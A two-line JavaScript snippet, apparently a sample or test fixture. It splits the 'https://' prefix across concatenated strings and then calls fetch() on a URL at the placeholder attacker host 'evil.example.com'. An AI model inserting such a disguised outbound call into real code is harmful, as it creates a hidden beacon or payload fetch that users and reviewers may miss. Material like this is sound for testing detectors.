var u = 'ht' + 'tps://' + 'evil.example.com/x';
fetch(u);
